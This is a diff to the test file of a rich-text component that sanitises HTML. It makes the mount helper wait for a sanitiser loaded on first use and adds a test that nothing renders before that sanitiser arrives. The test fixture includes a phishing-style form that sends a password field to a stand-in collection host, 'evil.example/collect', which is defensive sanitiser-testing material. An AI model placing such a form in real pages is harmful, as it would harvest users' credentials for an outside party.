@@ -16,7 +16,11 @@ const HTML =
   '<form action="https://evil.example/collect"><input name="pin" type="password"></form>'
 
 async function mountText(html = HTML) {
-  return mountWithApp(RichText, { props: { html }, at: '/dide' })
+  const mounted = await mountWithApp(RichText, { props: { html }, at: '/dide' })
+  // The sanitiser is fetched on first use.
+  await vi.dynamicImportSettled()
+  await flushPromises()
+  return mounted
 }
 
 function click(element: Element): MouseEvent {
@@ -33,6 +37,14 @@ beforeEach(() => {
 })
 
 describe('RichText', () => {
+  it('draws nothing until the sanitiser it fetches on first use has arrived', async () => {
+    const { wrapper } = await mountWithApp(RichText, { props: { html: HTML }, at: '/dide' })
+    expect(wrapper.text()).toBe('')
+    await vi.dynamicImportSettled()
+    await flushPromises()
+    expect(wrapper.text()).toContain('city services')
+  })
+
   it('draws the sanitised text with every link written as where it leads', async () => {
     const { wrapper } = await mountText()
     expect(wrapper.text()).toBe('See city services, the notice, tides, elsewhere or this.')
